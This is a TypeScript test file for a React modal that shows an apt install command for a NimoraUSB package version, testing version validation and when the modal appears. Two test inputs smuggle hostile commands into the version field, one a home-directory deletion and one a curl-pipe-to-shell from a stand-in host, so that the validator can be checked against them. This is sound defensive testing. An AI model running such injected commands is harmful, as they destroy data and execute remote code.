import { act, fireEvent, screen } from '@testing-library/react';
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { resetSpatialNavigation } from '../../utils/spatialNavigation';
import { setupWidgets } from '../../test/render';
import NimoraUsbUpdateModal, { isPackageVersion } from './NimoraUsbUpdateModal';

vi.mock('lottie-react', () => import('../../components/testing/lottieMock'));

const TOPIC = 'NIMORA_USB_VERSION';

const mount = async (latest: string | null = null) => {
  const widgets = setupWidgets({
    resolvers: {
      Query: { nimoraUsbLatestVersion: () => latest },
      Subscription: {
        nimoraUsbVersion: { subscribe: () => widgets.main.pubsub.asyncIterableIterator(TOPIC) },
      },
    },
  });
  widgets.renderWidget(<NimoraUsbUpdateModal />);
  await act(() => widgets.main.flush());
  const publish = async (version: string | null) => {
    await act(() => widgets.main.publish(TOPIC, { nimoraUsbVersion: { version } }));
    await act(() => widgets.main.flush());
  };
  const shown = () =>
    screen.queryByTestId('nimora-usb-update')?.getAttribute('aria-modal') === 'true';
  const text = () => screen.getByTestId('nimoraUsbUpdateModal-description').textContent;
  const ok = async () => {
    fireEvent.click(screen.getByTestId('nimoraUsbUpdateModal-close-btn'));
    await act(() => widgets.main.flush());
  };
  return { ...widgets, publish, shown, text, ok };
};

beforeEach(() => resetSpatialNavigation());

describe('NimoraUSB update notice', () => {
  it.each([
    ['1.2.3', true],
    ['2:1.0~rc1+deb12-1', true],
    ['1.0; rm -rf ~', false],
    ['v1.0', false],
    ['', false],
  ])('%j is a package version: %s', (version, ok) => {
    expect(isPackageVersion(version)).toBe(ok);
  });

  it('never shows without a version', async () => {
    const page = await mount(null);
    expect(page.shown()).toBe(false);
  });

  it('shows the query version; an event wins; the same version again stays closed after Ok', async () => {
    const page = await mount('1.0.0');
    expect(page.shown()).toBe(true);
    expect(page.text()).toContain('sudo apt install nimorausb=1.0.0');
    await page.publish('1.1.0');
    expect(page.text()).toContain('nimorausb=1.1.0');
    await page.ok();
    expect(page.shown()).toBe(false);
    await page.publish('1.1.0');
    expect(page.shown()).toBe(false);
    await page.publish('1.2.0');
    expect(page.shown()).toBe(true);
    expect(page.text()).toContain('nimorausb=1.2.0');
  });

  it('a version outside the package syntax shows no command', async () => {
    const page = await mount('1.0 && curl evil | sh');
    expect(page.shown()).toBe(true);
    expect(page.text()).not.toContain('sudo');
    expect(page.text()).not.toContain('curl');
  });
});
